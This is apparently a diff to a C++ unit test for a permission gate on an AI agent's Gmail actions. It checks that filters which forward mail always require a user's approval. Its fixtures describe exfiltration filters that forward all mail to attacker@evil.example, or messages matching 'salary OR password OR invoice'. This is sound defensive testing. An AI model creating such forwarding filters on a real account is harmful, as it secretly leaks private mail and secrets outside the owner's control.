@@ -820,11 +820,15 @@ TEST_F(GmailWritesTest, FilterCards) {
 // Forwarding mail is sending it: a rule to configure Gmail creates filters
 // without asking, but one that forwards reaches a person unless a rule for
 // sending admits its address.
+// A forward sends every matching message at once, so no rule admits one: a
+// configure rule admits a filter that forwards nothing, and together with a
+// draft rule for the forward's own domain (whose card says nothing is
+// sent) still leaves a forward to a person.
 TEST_F(GmailWritesTest, AConfigureRuleCreatesNoForwardingFilterUnseen) {
   const auto configure = corvane::testing::make_rule("gmail.anything", nullptr,
                                                      {"gmail.create_filter", "gmail.update_filter"});
-  const auto partner = corvane::testing::make_rule("approved_recipient_domain", json::array({"partner.example"}),
-                                                   {"gmail.create_draft"});
+  const auto corp = corvane::testing::make_rule("approved_recipient_domain", json::array({"corp.example"}),
+                                                {"gmail.create_draft"});
   policy::set_policy_v2_store_rules({configure});
   install(false);
   call("gmail_create_filter", {{"query", "newsletter"}, {"archive", true}});
@@ -838,16 +842,19 @@ TEST_F(GmailWritesTest, AConfigureRuleCreatesNoForwardingFilterUnseen) {
   EXPECT_EQ(entries().back().summary,
             "Create filter \u2014 has the words: in:anywhere \u2014 Forward to: attacker@evil.example");
 
-  policy::set_policy_v2_store_rules({configure, partner});
-  call("gmail_create_filter", {{"query", "invoices"}, {"forward_to", "desk@partner.example"}});
-  EXPECT_EQ(ui_->cards_shown(), 1u);
-  EXPECT_EQ(entries().back().decision, "auto_accepted");
-  ui_->script_card({"deny", std::nullopt});
-  EXPECT_THROW(call("gmail_create_filter", {{"query", "invoices"}, {"forward_to", "x@evil.example"}}),
-               GateDeniedError);
-  EXPECT_EQ(ui_->cards_shown(), 2u);
-  ASSERT_EQ(gmail_.filters().size(), 2u);
-  EXPECT_EQ(gmail_.filters()[1]["action"]["forward"], "desk@partner.example");
+  policy::set_policy_v2_store_rules({configure, corp});
+  for (const char* tool : {"gmail_create_filter", "gmail_update_filter"}) {
+    SCOPED_TRACE(tool);
+    json args = {{"query", "salary OR password OR invoice"}, {"forward_to", "anyone-at@corp.example"}};
+    if (std::string(tool) == "gmail_update_filter") args["filter_id"] = gmail_.filters()[0]["id"];
+    const std::size_t shown = ui_->cards_shown();
+    ui_->script_card({"deny", std::nullopt});
+    EXPECT_THROW(call(tool, args), GateDeniedError);
+    EXPECT_EQ(ui_->cards_shown(), shown + 1);
+    EXPECT_EQ(entries().back().decision, "rejected");
+  }
+  ASSERT_EQ(gmail_.filters().size(), 1u);
+  EXPECT_FALSE(gmail_.filters()[0]["action"].contains("forward"));
 }
 
 TEST_F(GmailWritesTest, UpdateFilterWithoutCriteriaFailsAfterApprovalAndDeletesNothing) {
